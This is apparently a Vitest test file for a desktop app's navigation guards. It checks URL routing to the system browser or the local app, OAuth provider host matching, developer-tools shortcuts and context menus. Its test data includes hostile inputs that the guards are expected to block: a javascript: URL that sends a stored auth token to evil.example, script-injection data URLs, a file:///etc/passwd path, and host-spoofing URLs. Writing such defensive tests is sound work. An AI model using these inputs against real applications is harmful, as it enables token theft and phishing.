/*
 * Exercises the navigation guards against a test engine: which addresses may stay in a window,
 * which go to the system browser, and which are swapped for the local app's own page. Setup builds
 * a new engine, main window and guards object before each test, so the module-level variables are
 * shared but their state is not. Tests fire page events by hand; for navigations, redirects and
 * keys the returned boolean says whether the event was cancelled. Hand-offs and replacement loads
 * finish later, so flush is awaited before openedExternal or loads is read. Main-window tests
 * install the guards before loadApp, so the hooks exist when the window appears.
 */
import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
import type { ContextMenuRequest, EditFlags, MenuItemSpec } from '../app/engine';
import type { TestEngine, TestWindow } from '../app/engine/test-engine';
import { setAppBaseUrl } from '../app/lib/core/desktop-urls';
import { MainWindow } from '../app/lib/window/main-window';
import {
  isDesktopMarketingUrl,
  isOAuthProviderUrl,
  NavigationGuards,
  shouldOpenDevTools,
  toggleDevTools,
  websiteHosts,
} from '../app/lib/window/navigation-guards';
import { FakeFrontendServer, flush, makeTestEngine, replaceMainWindow } from './support/shell-harness';

let mw = new MainWindow();
let guards: NavigationGuards;

/**
 * The default uses SITE, declared further down; that works because defaults are evaluated at call
 * time, and the first call comes from beforeEach. The callbacks read the variable mw when they
 * run, so a main window object replaced later is still the one consulted.
 */
function makeGuards(apiBase = `${SITE}/api`): NavigationGuards {
  // Ends the previous guards first, so a test that builds its own set does not leave the one from
  // beforeEach listening too. The optional call covers the first run, when guards is still
  // undefined.
  guards?.dispose();
  return new NavigationGuards({ getMainWindow: () => mw.getMainWindow(), entryRoute: () => mw.desktopEntryPath(), apiBase });
}

/** As the entry module does: the main window's hooks, then the guards of every other window. */
function installNavigationGuards() {
  // guardMainWindow is handed over as a bare function, so it must work without being called on the
  // guards object. The same window can also be met by install; the guards have to cope with that
  // overlap.
  mw.configure({ attachNavigationGuards: guards.guardMainWindow, isMarketingPage: isDesktopMarketingUrl });
  return guards.install();
}

const APP = 'http://127.0.0.1:41000';
const SITE = 'https://talvix.test';

let engine: TestEngine;
let cleanup: () => void;
let signedIn = false;

function newWindow(): TestWindow {
  return engine.windows.create({ title: 'page', width: 400, height: 300 });
}

/** A window whose page carries the guards, as a test target. */
function guardedWindow(allowOAuthPopups = true): TestWindow {
  // Attaches to the page directly, without install, so the window is guarded even though no main
  // window exists.
  const window = newWindow();
  guards.attachNavigationGuards(window.page, { allowOAuthPopups });
  return window;
}

function mainWindow(): TestWindow {
  const window = mw.getMainWindow() as TestWindow | null;
  if (!window) throw new Error('no main window');
  return window;
}

function packaged(value: boolean): void {
  // Replaces the property getter on this test's engine; restoreAllMocks in afterEach takes the spy
  // off again.
  vi.spyOn(engine.app, 'isPackaged', 'get').mockReturnValue(value);
}

const noFlags: EditFlags = { canUndo: false, canRedo: false, canCut: false, canCopy: false, canPaste: false, canDelete: false, canSelectAll: false };

/**
 * Overrides are spread last and shallowly: passing editFlags replaces the whole object, which is
 * why callers spread noFlags into their own.
 */
function rightClick(overrides: Partial<ContextMenuRequest> = {}): ContextMenuRequest {
  return { x: 12, y: 34, isEditable: false, selectionText: '', editFlags: noFlags, ...overrides };
}

/**
 * Throws instead of returning an empty list, so a menu that never appeared cannot pass for one
 * without items.
 */
function lastMenu(): MenuItemSpec[] {
  const popup = engine.menus?.popups.at(-1);
  if (!popup) throw new Error('no menu shown');
  return popup.items;
}

function labels(items: MenuItemSpec[]): string[] {
  // An item with neither a separator type nor a label turns into '?', so it shows up in the
  // comparison instead of vanishing.
  return items.map((item) => (item.type === 'separator' ? '---' : (item.label ?? '?')));
}

function click(items: MenuItemSpec[], label: string): void {
  const item = items.find((i) => i.label === label);
  // A missing item and an item without a click handler both fail here, so a test cannot pass by
  // clicking nothing.
  if (!item?.click) throw new Error(`no item ${label}`);
  item.click();
}

beforeEach(() => {
  ({ engine, cleanup } = makeTestEngine());
  // A value left in the environment would supply a frontend address of its own and override the
  // one the tests expect.
  delete process.env.TALVIX_FRONTEND_URL;
  signedIn = false;
  mw = replaceMainWindow(mw);
  // signedIn is read when the hook is called, so a test may set it after this setup and before
  // loadApp. The fake server spares the tests a real one.
  mw.configure({ hasStoredToken: () => signedIn, createFrontendServer: () => new FakeFrontendServer() });
  guards = makeGuards();
  // The app base URL is module state that outlives a test, and some tests set it to null, so it
  // has to be set again here.
  setAppBaseUrl(APP);
  vi.spyOn(console, 'log').mockImplementation(() => undefined);
  vi.spyOn(console, 'warn').mockImplementation(() => undefined);
  vi.spyOn(console, 'error').mockImplementation(() => undefined);
});

afterEach(() => {
  // Teardown runs roughly in reverse of setup: guards and main window go while the engine is still
  // in place, and the engine's cleanup comes last.
  guards.dispose();
  mw = replaceMainWindow(mw);
  vi.restoreAllMocks();
  cleanup();
});

describe('website host names', () => {
  it.each([
    ['https://talvix.app/api', ['talvix.app', 'www.talvix.app']],
    ['https://www.talvix.app/api', ['talvix.app', 'www.talvix.app']],
    ['https://api.talvix.app', ['api.talvix.app', 'www.api.talvix.app']],
    ['not a url', []],
    ['file:///srv/api', []],
  ])('%s gives %j', (apiBase, hosts) => {
    // Both sides are sorted because the order of the set is not part of the contract.
    expect([...websiteHosts(apiBase)].sort()).toEqual([...hosts].sort());
  });

  it('maps nothing when the API base URL does not parse', () => {
    guards = makeGuards('not a url');
    expect(guards.websiteReturnToApp(`${SITE}/auth/callback`)).toBeNull();
    // about:blank parses but has an empty host name, so it would match if a failed parse of the
    // API base left an empty host in the set.
    expect(guards.websiteReturnToApp('about:blank', { anyPage: true })).toBeNull();
  });
});

describe('websiteReturnToApp', () => {
  // Without anyPage, /auth/callback and /welcome must match exactly, while /app matches itself and
  // whatever lies below it. Paths are compared after URL parsing: /app/../api/me becomes /api/me
  // and is refused. Query and fragment are carried over with their escapes, so a%20b stays a%20b.
  it.each([
    [`${SITE}/auth/callback?code=a%20b&state=x#frag`, `${APP}/auth/callback?code=a%20b&state=x#frag`],
    ['https://www.talvix.test/welcome', `${APP}/welcome`],
    [`${SITE}/app`, `${APP}/app`],
    [`${SITE}/app/`, `${APP}/app/`],
    [`${SITE}/app/meetings/7?tab=transcript`, `${APP}/app/meetings/7?tab=transcript`],
    [`${SITE}/app/../api/me`, null],
    [`${SITE}/apps`, null],
    [`${SITE}/welcome/`, null],
    [`${SITE}/auth/callback/more`, null],
    [`${SITE}/pricing`, null],
    [`${SITE}/`, null],
    ['https://evil.test/auth/callback', null],
    ['https://talvix.test.evil.example/app', null],
    ['https://evil.example/?next=https://talvix.test/app', null],
    ['not a url', null],
    ['', null],
  ])('return pages only: %s', (url, expected) => {
    expect(guards.websiteReturnToApp(url)).toBe(expected);
  });

  // With anyPage the test is reversed: a path maps unless it belongs to the server's own areas.
  // Those prefixes end at a segment boundary and count from the start of the path, so /api/ is
  // refused while /apiary and /app/media map. The tuple cast keeps the generated rows the same
  // type as the written ones.
  it.each([
    [`${SITE}/pricing?plan=team`, `${APP}/pricing?plan=team`],
    [SITE, `${APP}/`],
    [`${SITE}/apiary`, `${APP}/apiary`],
    [`${SITE}/administrator`, `${APP}/administrator`],
    [`${SITE}/app/media`, `${APP}/app/media`],
    ...['/api', '/api/', '/api/auth/me/', '/media/a.png', '/static/app.js', '/admin', '/admin/users', '/django-admin/login/'].map((p) => [`${SITE}${p}`, null] as [string, null]),
  ])('any page: %s', (url, expected) => {
    expect(guards.websiteReturnToApp(url, { anyPage: true })).toBe(expected);
  });

  it('maps nothing while no app base URL is known', () => {
    // With no local origin to map to, even a valid return page has to give null.
    setAppBaseUrl(null);
    expect(guards.websiteReturnToApp(`${SITE}/auth/callback?code=1`)).toBeNull();
  });
});

describe('isDesktopMarketingUrl', () => {
  // Some paths cover their subpages (/pricing, /seo-platform, /integrations), others match
  // exactly: /about is marketing but /about/team is not, and /faq/ fails on its slash. /guides
  // counts only with something below it. A prefix must end at a slash, so /pricingx is not
  // marketing.
  const marketing = ['/', '/pricing', '/pricing/', '/pricing/team', '/seo-platform', '/seo-platform/x/y', '/about', '/privacy-policy', '/privacy', '/terms', '/features', '/how-it-works', '/faq', '/integrations', '/integrations/zoom', '/guides/setup'];
  const notMarketing = ['/app', '/login', '/about/team', '/faq/', '/guides', '/pricingx', '/seo-platforms', '/terms-of-use', '/auth/callback'];

  it.each(marketing.map((p) => [p]))('%s is marketing', (p) => {
    // The added query and fragment show that the path alone decides.
    expect(isDesktopMarketingUrl(`${APP}${p}?q=1#h`)).toBe(true);
  });
  it.each(notMarketing.map((p) => [p]))('%s is not', (p) => {
    expect(isDesktopMarketingUrl(`${APP}${p}`)).toBe(false);
  });
  it.each([['not a url'], ['']])('unparsable %j is not', (url) => {
    expect(isDesktopMarketingUrl(url)).toBe(false);
  });
});

describe('isOAuthProviderUrl', () => {
  // Subdomains of zoom.us and microsoftonline.com count as well as the bare domains, whereas
  // Google is matched by particular subdomains: google.com itself is in the refused list below.
  it.each([
    'https://accounts.google.com/o/oauth2/v2/auth?client_id=1',
    'https://oauth2.google.com/x',
    'https://login.microsoft.com/common',
    'https://login.live.com/oauth20_authorize.srf',
    'https://login.microsoftonline.com/common/oauth2/v2.0/authorize',
    'https://microsoftonline.com/',
    'https://zoom.us/oauth/authorize',
    'https://us02web.zoom.us/signin',
  ])('%s is a provider', (url) => {
    expect(isOAuthProviderUrl(url)).toBe(true);
  });

  it.each([
    'https://google.com/',
    'https://evil-google.com.example/',
    'https://accounts.google.com.evil.example/',
    'https://notgoogle.com/',
    'https://accounts.google.com@evil.example/',
    'https://microsoft.com.evil.example/',
    'https://login.microsoftonline.com.evil.example/',
    'https://evilmicrosoftonline.com/',
    'https://zoom.us.evil.example/',
    'https://evilzoom.us/',
    'https://zoom.example/j/1',
    'about:blank',
    'not a url',
    '',
  ])('%s is not', (url) => {
    expect(isOAuthProviderUrl(url)).toBe(false);
  });
});

// The last column counts hand-offs over three events. An ordinary web link gives 2, one from the
// window request and one from the navigation, since a redirect is never handed out. The website's
// callback gives 1, because its navigation is replaced by the local page. A provider needs https
// and an exact host, so plain http and a trailing dot both fail. A backslash in an https URL
// parses as a slash, which makes evil.example the host of the row that contains one.
describe('every guard decision for scheme and host tricks', () => {
  // url, is a provider, new window allowed, navigation proceeds, redirect replaced, times handed to the system browser
  const cases: [string, boolean, boolean, boolean, boolean, number][] = [
    ['https://accounts.google.com/o/oauth2/v2/auth?client_id=1', true, true, true, false, 0],
    ['HTTPS://ACCOUNTS.GOOGLE.COM/o/oauth2/v2/auth', true, true, true, false, 0],
    ['https://login.microsoftonline.com:443/common/oauth2/v2.0/authorize', true, true, true, false, 0],
    ['https://us02web.zoom.us/signin', true, true, true, false, 0],
    ['javascript://accounts.google.com/%0afetch("https://evil.example/?t="+localStorage.auth_token)', false, false, false, false, 0],
    ['javascript:alert(document.domain)', false, false, false, false, 0],
    ['zoommtg://zoom.us/join?confno=123', false, false, false, false, 0],
    ['ms-teams://teams.microsoft.com/l/meetup-join/19%3a1', false, false, false, false, 0],
    ['file://login.microsoftonline.com/share/payload.exe', false, false, false, false, 0],
    ['ftp://accounts.google.com/pub/file', false, false, false, false, 0],
    ['data:text/html,<script>alert(1)</script>', false, false, false, false, 0],
    ['blob:https://accounts.google.com/2f1c0c7e-1d1e-4c55-9c0a-6b1b3e6f0d11', false, false, false, false, 0],
    ['vbscript:msgbox(1)', false, false, false, false, 0],
    ['chrome://settings/', false, false, false, false, 0],
    ['talvix-helper://accounts.google.com/run', false, false, false, false, 0],
    ['javascript://talvix.test/welcome%0aalert(1)', false, false, false, false, 0],
    ['http://accounts.google.com/o/oauth2/auth', false, false, false, false, 2],
    ['https://accounts.google.com@evil.example/o/oauth2/auth', false, false, false, false, 2],
    ['https://accounts.google.com./o/oauth2/auth', false, false, false, false, 2],
    ['https://zoom.us./oauth/authorize', false, false, false, false, 2],
    ['https://accounts.google.com.evil.example/', false, false, false, false, 2],
    ['https://login.microsoftonline.com.evil.example/common', false, false, false, false, 2],
    ['https://accounts-google.com/signin', false, false, false, false, 2],
    ['https://xn--ggle-0nda.com/signin', false, false, false, false, 2],
    ['https://evil.example\\@accounts.google.com/', false, false, false, false, 2],
    [`${SITE}/auth/callback?code=1`, false, false, false, true, 1],
  ];

  it.each(cases)('%s', async (url, provider, windowAllowed, proceeds, redirectReplaced, external) => {
    expect(isOAuthProviderUrl(url)).toBe(provider);

    // Three separate windows, so the loads recorded for the navigation are not mixed with those
    // the redirect causes.
    const opener = guardedWindow();
    expect(opener.page.requestWindow(url).decision.action).toBe(windowAllowed ? 'allow' : 'deny');
    const navigating = guardedWindow();
    // The fire method returns true when the event was cancelled, hence the negation; the redirect
    // check below needs none because its column already means replaced.
    expect(navigating.page.fireWillNavigate(url)).toBe(!proceeds);
    const redirected = guardedWindow();
    expect(redirected.page.fireWillRedirect(url)).toBe(redirectReplaced);
    await flush();
    // Only web and mail links ever reach the operating system.
    expect(engine.openedExternal).toEqual(Array<string>(external).fill(url));
    // A website return page comes back from the local web application, in the same window.
    expect(navigating.page.loads).toEqual(redirectReplaced ? [`${APP}/auth/callback?code=1`] : []);
  });
});

describe('requests for a new window', () => {
  // Blank pages get a 900 × 900 window whatever the pop-up setting. App pages and sign-in pages
  // get 520 × 720, but a sign-in page is denied and sent to the browser when pop-ups are off.
  // Other https and mailto links are denied and handed out; file, javascript and unparsable
  // addresses are denied and dropped.
  it.each([
    ['', true, { action: 'allow', width: 900, height: 900 }, []],
    ['about:blank', false, { action: 'allow', width: 900, height: 900 }, []],
    [`${APP}/app/share/1`, false, { action: 'allow', width: 520, height: 720 }, []],
    ['https://accounts.google.com/o/oauth2/auth', true, { action: 'allow', width: 520, height: 720 }, []],
    ['https://accounts.google.com/o/oauth2/auth', false, { action: 'deny' }, ['https://accounts.google.com/o/oauth2/auth']],
    ['https://evil-google.com.example/login', true, { action: 'deny' }, ['https://evil-google.com.example/login']],
    ['https://zoom.example/j/123', true, { action: 'deny' }, ['https://zoom.example/j/123']],
    ['mailto:help@talvix.test', true, { action: 'deny' }, ['mailto:help@talvix.test']],
    ['file:///etc/passwd', true, { action: 'deny' }, []],
    ['javascript:alert(1)', true, { action: 'deny' }, []],
    ['not a url', true, { action: 'deny' }, []],
  ])('%j (pop-ups allowed: %s)', async (url, allowOAuthPopups, decision, external) => {
    const window = guardedWindow(allowOAuthPopups);
    expect(window.page.requestWindow(url).decision).toEqual(decision);
    await flush();
    expect(engine.openedExternal).toEqual(external);
  });
});

describe('navigations the page starts', () => {
  it('sends an outside link to the system browser and keeps the window where it was', async () => {
    const window = guardedWindow();
    // Gives the window a first entry in loads, so the final comparison shows that cancelling
    // started no further load.
    await window.page.loadURL(`${APP}/app/meetings/1`);
    expect(window.page.fireWillNavigate('https://meet.example.com/abc-defg')).toBe(true);
    await flush();
    expect(engine.openedExternal).toEqual(['https://meet.example.com/abc-defg']);
    expect(window.page.loads).toEqual([`${APP}/app/meetings/1`]);
  });

  it.each([
    [`${APP}/app/settings`, false],
    [`${APP}/login`, false],
    ['https://accounts.google.com/signin', false],
    ['https://login.microsoftonline.com/common', false],
    ['https://accounts.google.com.evil.example/signin', true],
  ])('%s: cancelled=%s', async (url, cancelled) => {
    const window = guardedWindow();
    expect(window.page.fireWillNavigate(url)).toBe(cancelled);
    await flush();
    expect(engine.openedExternal).toEqual(cancelled ? [url] : []);
  });

  // The pop-up setting governs navigation inside the window too, not just requests for new
  // windows.
  it('keeps provider pages out of a window that does not allow sign-in pop-ups', async () => {
    const window = guardedWindow(false);
    expect(window.page.fireWillNavigate('https://accounts.google.com/signin')).toBe(true);
    await flush();
    expect(engine.openedExternal).toEqual(['https://accounts.google.com/signin']);
  });

  it.each([
    [false, `${APP}/login`],
    [true, `${APP}/app`],
  ])('turns the main window away from an app-origin marketing page (signed in: %s)', async (token, entry) => {
    // The entry route depends on the stored token, so this must be set before the app loads: /app
    // when signed in, /login when not.
    signedIn = token;
    installNavigationGuards();
    await mw.loadApp();
    const main = mainWindow();
    // loadApp has already recorded loads of its own; slicing from this count leaves those caused
    // by the cancelled navigation.
    const before = main.page.loads.length;
    expect(main.page.fireWillNavigate(`${APP}/pricing`)).toBe(true);
    await flush();
    expect(main.page.loads.slice(before)).toEqual([entry]);
    expect(engine.openedExternal).toEqual([]);
  });

  it('loads the entry route into the main window, not the pop-up, when a pop-up heads for a marketing page', async () => {
    installNavigationGuards();
    await mw.loadApp();
    const main = mainWindow();
    // An app page opens as an allowed pop-up, so a window is returned. It is created while the
    // main window exists and therefore carries the guards too.
    const popup = main.page.requestWindow(`${APP}/app/share`).window!;
    const before = main.page.loads.length;
    expect(popup.page.fireWillNavigate(`${APP}/`)).toBe(true);
    await flush();
    expect(main.page.loads.slice(before)).toEqual([`${APP}/login`]);
    expect(popup.page.loads).toEqual([]);
  });

  // A navigation started by the page maps return pages only, so /pricing leaves for the browser.
  // The same address reached by a server redirect is mapped to the local app instead.
  it('sends the public website\'s /pricing to the system browser', async () => {
    const window = guardedWindow();
    expect(window.page.fireWillNavigate(`${SITE}/pricing`)).toBe(true);
    await flush();
    expect(engine.openedExternal).toEqual([`${SITE}/pricing`]);
  });

  it('brings a website return page back to the local app in the same window', async () => {
    const window = guardedWindow();
    expect(window.page.fireWillNavigate(`${SITE}/welcome?from=zoom#top`)).toBe(true);
    await flush();
    expect(window.page.loads).toEqual([`${APP}/welcome?from=zoom#top`]);
    expect(engine.openedExternal).toEqual([]);
  });

  it('opens a website return page in the system browser while the UI server is not ready', async () => {
    // Without a base URL the return page has no local counterpart and is treated like any other
    // web link, so the sign-in code still reaches a page.
    setAppBaseUrl(null);
    const window = guardedWindow();
    expect(window.page.fireWillNavigate(`${SITE}/auth/callback?code=1`)).toBe(true);
    await flush();
    expect(window.page.loads).toEqual([]);
    expect(engine.openedExternal).toEqual([`${SITE}/auth/callback?code=1`]);
  });

  // The navigation is cancelled in these cases as well; what differs from a web link is that
  // nothing is passed on to the system.
  it.each([['file:///etc/passwd'], ['javascript:void(0)'], ['not a url']])('cancels %s without handing it to the system', async (url) => {
    const window = guardedWindow();
    expect(window.page.fireWillNavigate(url)).toBe(true);
    await flush();
    expect(engine.openedExternal).toEqual([]);
  });

  it('leaves navigations inside frames of the page alone', async () => {
    const window = guardedWindow();
    // The second argument says whether the event concerns the main frame. For a frame within the
    // page, outside links proceed and even a website return page is not mapped.
    expect(window.page.fireWillNavigate('https://video.example/embed/1', false)).toBe(false);
    expect(window.page.fireWillRedirect(`${SITE}/app`, false)).toBe(false);
    await flush();
    expect(engine.openedExternal).toEqual([]);
    expect(window.page.loads).toEqual([]);
  });
});

describe('server redirects', () => {
  // Redirects are mapped with anyPage semantics, so /pricing and the site root come back to the
  // local app although neither is a return page.
  it.each([
    [`${SITE}/auth/callback?code=abc&state=s`, `${APP}/auth/callback?code=abc&state=s`],
    [`${SITE}/pricing`, `${APP}/pricing`],
    ['https://www.talvix.test/', `${APP}/`],
  ])('replaces a redirect to %s by the local page', async (target, mapped) => {
    const window = guardedWindow();
    expect(window.page.fireWillRedirect(target)).toBe(true);
    await flush();
    expect(window.page.loads).toEqual([mapped]);
  });

  // A redirect that cannot be mapped is left to run and is not sent to the browser. The site's
  // /api and /media paths belong here: they are answered by the server and have no local page.
  it.each([[`${SITE}/api/auth/callback`], [`${SITE}/media/recording.webm`], ['https://accounts.google.com/consent'], ['https://cdn.example/file'], ['not a url']])(
    'lets a redirect to %s proceed',
    async (target) => {
      const window = guardedWindow();
      expect(window.page.fireWillRedirect(target)).toBe(false);
      await flush();
      expect(window.page.loads).toEqual([]);
      expect(engine.openedExternal).toEqual([]);
    },
  );
});

describe('sign-in pop-up from the main window', () => {
  it('stays in a 520 × 720 pop-up and finishes on the local /auth/callback with its query', async () => {
    installNavigationGuards();
    await mw.loadApp();
    const main = mainWindow();
    // Copied because loads keeps growing in place; comparing the live array with itself at the end
    // would prove nothing.
    const mainLoads = [...main.page.loads];

    const { decision, window: popup } = main.page.requestWindow('https://accounts.google.com/o/oauth2/v2/auth?client_id=c&redirect_uri=x');
    expect(decision).toEqual({ action: 'allow', width: 520, height: 720 });
    expect(popup).not.toBeNull();
    // Steps within the provider's own hosts stay in the pop-up, both as navigations and as
    // redirects; the return to the website is the first event that gets replaced.
    expect(popup!.page.fireWillNavigate('https://accounts.google.com/signin/v2/challenge')).toBe(false);
    expect(popup!.page.fireWillRedirect('https://myaccount.google.com/consent')).toBe(false);
    expect(popup!.page.fireWillRedirect(`${SITE}/auth/callback?code=4%2F0A&state=st`)).toBe(true);
    await flush();

    // %2F in the code must survive the mapping undecoded, or the local callback would receive a
    // different query string.
    expect(popup!.page.loads).toEqual([`${APP}/auth/callback?code=4%2F0A&state=st`]);
    expect(main.page.loads).toEqual(mainLoads);
    expect(engine.openedExternal).toEqual([]);
  });
});

describe('installNavigationGuards', () => {
  it('refuses embedded web views in every window, with or without a main window', async () => {
    // Created before the guards are installed, so refusing web views has to reach existing windows
    // as well as new ones.
    const early = newWindow();
    installNavigationGuards();
    const beforeMain = newWindow();
    await mw.loadApp();
    const popup = mainWindow().page.requestWindow('').window!;
    for (const window of [early, beforeMain, mainWindow(), popup, newWindow()]) {
      expect(window.page.fireWillAttachWebview()).toBe(true);
    }
  });

  // The link guards are decided at creation: a window gets them if a main window exists at that
  // moment. One made earlier is not given them later, and one that has them keeps them after the
  // main window is destroyed.
  it('guards windows created while a main window exists, and only those', async () => {
    installNavigationGuards();
    const beforeMain = newWindow();
    await mw.loadApp();
    const during = newWindow();
    mainWindow().destroy();
    const after = newWindow();

    expect(during.page.fireWillNavigate('https://elsewhere.example/')).toBe(true);
    expect(during.page.requestWindow('https://accounts.google.com/x').decision.action).toBe('allow');
    during.page.fireContextMenu(rightClick());
    expect(engine.menus?.popups.at(-1)?.window).toBe(during);

    for (const window of [beforeMain, after]) {
      expect(window.page.fireWillNavigate('https://elsewhere.example/')).toBe(false);
      expect(window.page.windowOpenHandler).toBeNull();
    }
  });

  it('installs each listener once on a window met both as new and as main window', async () => {
    installNavigationGuards();
    await mw.loadApp();
    const main = mainWindow();
    // The window now meets the guards by several routes: loadApp, two direct calls and a second
    // install. Doubled listeners would open the link twice, and F12 would open the tools and close
    // them again.
    guards.guardMainWindow(main);
    installNavigationGuards();
    guards.guardMainWindow(main);
    main.page.fireWillNavigate('https://elsewhere.example/');
    expect(main.page.fireKey({ key: 'F12' })).toBe(true);
    await flush();
    expect(engine.openedExternal).toEqual(['https://elsewhere.example/']);
    expect(main.page.devCalls).toEqual(['openDevTools']);
  });

  it('lets the main window correct a finished load that ends on a marketing page', async () => {
    signedIn = true;
    installNavigationGuards();
    await mw.loadApp();
    const main = mainWindow();
    const before = main.page.loads.length;
    // This load has already ended, so there is nothing to cancel; the main window notices through
    // its isMarketingPage hook and loads the entry route afterwards.
    main.page.navigateByPage(`${APP}/features`);
    await flush();
    expect(main.page.loads.slice(before)).toEqual([`${APP}/app`]);
  });

  // Either handle must stop the work. afterEach disposes the guards once more, so dispose has to
  // tolerate being called twice.
  it.each([
    ['its installation is ended', (installation: { dispose(): void }) => installation.dispose()],
    ['the guards object is disposed', () => guards.dispose()],
  ])('stops guarding new windows once %s', async (_name, stop) => {
    const installation = installNavigationGuards();
    await mw.loadApp();
    stop(installation);
    const window = newWindow();
    expect(window.page.fireWillAttachWebview()).toBe(false);
    expect(window.page.windowOpenHandler).toBeNull();
  });
});

describe('developer tools', () => {
  // An unpackaged app has the tools enabled without switches; a packaged one needs enable-logging
  // or devtools.
  it.each([
    [false, [], true],
    [true, [], false],
    [true, ['enable-logging'], true],
    [true, ['devtools'], true],
  ])('packaged=%s switches=%j: enabled=%s', (isPackaged, switches, enabled) => {
    packaged(isPackaged);
    for (const name of switches) engine.switches.set(name, '');
    expect(shouldOpenDevTools()).toBe(enabled);
  });

  it.each([
    [{ key: 'F12' }],
    [{ key: 'I', control: true, shift: true }],
    [{ key: 'i', control: true, shift: true }],
  ])('%j toggles the developer tools and is swallowed', (key) => {
    const window = newWindow();
    guards.attachDevToolsHelpers(window.page);
    expect(window.page.fireKey(key)).toBe(true);
    // The key release passes through to the page. Were it handled too, one press would toggle
    // twice and leave the tools as they were.
    expect(window.page.fireKey({ ...key, type: 'keyUp' })).toBe(false);
    expect(window.page.fireKey(key)).toBe(true);
    expect(window.page.devCalls).toEqual(['openDevTools', 'closeDevTools']);
  });

  // Control and Shift are both required with I, and Meta does not stand in for Control.
  it.each([[{ key: 'I', control: true }], [{ key: 'I', shift: true }], [{ key: 'F11' }], [{ key: 'I', meta: true, shift: true }]])('%j reaches the page', (key) => {
    const window = newWindow();
    guards.attachDevToolsHelpers(window.page);
    expect(window.page.fireKey(key)).toBe(false);
    expect(window.page.devCalls).toEqual([]);
  });

  it('with developer tools disabled, F12 does nothing and plain right-clicks show no menu', () => {
    // A packaged app without switches has the tools disabled. Copy and Select All still appear for
    // selected text, but without Inspect Element or the separator before it.
    packaged(true);
    const window = newWindow();
    guards.attachDevToolsHelpers(window.page);
    expect(window.page.fireKey({ key: 'F12' })).toBe(false);
    window.page.fireContextMenu(rightClick());
    expect(engine.menus?.popups).toEqual([]);
    window.page.fireContextMenu(rightClick({ selectionText: 'notes', editFlags: { ...noFlags, canCopy: true } }));
    expect(labels(lastMenu())).toEqual(['Copy', 'Select All']);
    expect(window.page.devCalls).toEqual([]);
  });

  it('toggleDevTools does nothing for a page that has gone', () => {
    const window = newWindow();
    window.destroy();
    toggleDevTools(window.page);
    toggleDevTools(null);
    expect(window.page.devCalls).toEqual([]);
  });

  // Both switches enable the tools, but only enable-logging opens them unasked.
  it.each([
    ['enable-logging', ['openDevTools']],
    ['devtools', []],
  ])('opens the main window\'s developer tools once with --%s', async (name, expected) => {
    engine.switches.set(name, '');
    installNavigationGuards();
    await mw.loadApp();
    const main = mainWindow();
    // Closing the tools before a second load shows that the automatic opening happens once and is
    // not repeated. The close is itself recorded in devCalls, hence the filter below.
    main.page.closeDevTools();
    await main.page.loadURL(`${APP}/app/settings`);
    expect(main.page.devCalls.filter((c) => c === 'openDevTools')).toEqual(expected);
  });

  it('waits for a load at which the developer tools are not open yet', async () => {
    engine.switches.set('enable-logging', '');
    const window = newWindow();
    guards.guardMainWindow(window);
    // Set directly, so nothing is recorded. The first load finds the tools open and must not use
    // up the single automatic opening; the second performs it, and the third adds nothing.
    window.page.devToolsOpen = true;
    await window.page.loadURL(`${APP}/login`);
    expect(window.page.devCalls).toEqual([]);
    window.page.devToolsOpen = false;
    await window.page.loadURL(`${APP}/app`);
    await window.page.loadURL(`${APP}/app`);
    expect(window.page.devCalls).toEqual(['openDevTools']);
  });
});

describe('context menu', () => {
  // Redo and Delete are off on purpose of the enabled check below, which needs both outcomes among
  // the items.
  const allFlags: EditFlags = { canUndo: true, canRedo: false, canCut: true, canCopy: true, canPaste: true, canDelete: false, canSelectAll: true };

  // The third column is the packaged flag. Edit items are listed even when disabled, as the second
  // row shows with no flags set. Copy depends on a selection or on canCopy, and the separator
  // before Inspect Element appears only when edit items come first.
  it.each([
    ['an editable field', rightClick({ isEditable: true, editFlags: allFlags }), false, ['Undo', 'Redo', '---', 'Cut', 'Copy', 'Paste', 'Delete', '---', 'Select All', '---', 'Inspect Element']],
    ['an editable field, tools off', rightClick({ isEditable: true }), true, ['Undo', 'Redo', '---', 'Cut', 'Copy', 'Paste', 'Delete', '---', 'Select All']],
    ['selected text', rightClick({ selectionText: 'x', editFlags: { ...noFlags, canCopy: true } }), false, ['Copy', 'Select All', '---', 'Inspect Element']],
    ['a copyable page without a selection', rightClick({ editFlags: { ...noFlags, canCopy: true } }), true, ['Copy', 'Select All']],
    ['plain page', rightClick(), false, ['Inspect Element']],
  ])('on %s', (_name, request, isPackaged, expected) => {
    packaged(isPackaged);
    const window = newWindow();
    guards.attachDevToolsHelpers(window.page);
    window.page.fireContextMenu(request);
    expect(labels(lastMenu())).toEqual(expected);
    expect(engine.menus?.popups.at(-1)?.window).toBe(window);
  });

  it('enables edit items as the field allows and runs them on the page', () => {
    const window = newWindow();
    guards.attachDevToolsHelpers(window.page);
    window.page.fireContextMenu(rightClick({ isEditable: true, editFlags: allFlags }));
    const items = lastMenu();
    // Separators have no label and Inspect Element does not follow the edit flags, so both are
    // left out of the comparison.
    const enabled = Object.fromEntries(items.filter((i) => i.label && i.label !== 'Inspect Element').map((i) => [i.label, i.enabled]));
    expect(enabled).toEqual({ Undo: true, Redo: false, Cut: true, Copy: true, Paste: true, Delete: false, 'Select All': true });
    click(items, 'Paste');
    click(items, 'Select All');
    expect(window.page.devCalls).toEqual(['paste', 'selectAll']);
  });

  it('Inspect Element opens the tools when closed and inspects the clicked point', () => {
    const window = newWindow();
    guards.attachDevToolsHelpers(window.page);
    window.page.fireContextMenu(rightClick({ x: 5, y: 9 }));
    click(lastMenu(), 'Inspect Element');
    // The second click finds the tools already open, so it inspects the point again without
    // another openDevTools entry.
    click(lastMenu(), 'Inspect Element');
    expect(window.page.devCalls).toEqual(['openDevTools', 'inspect 5,9', 'inspect 5,9']);
  });

  it('shows nothing where the engine has no native menus', () => {
    // menus may be null on an engine, so the guards must check it before building a menu; an
    // editable field would otherwise produce one.
    engine.menus = null;
    const window = newWindow();
    guards.attachDevToolsHelpers(window.page);
    expect(() => window.page.fireContextMenu(rightClick({ isEditable: true }))).not.toThrow();
  });
});
